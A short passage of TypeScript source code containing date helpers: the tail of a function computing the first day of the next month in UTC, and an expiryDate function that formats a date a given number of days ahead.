  return ymd(new Date(Date.UTC(y, m + 1, 1)));
}

export function expiryDate(now: Date, days: number): string {
  return ymd(addDays(now, days));
}
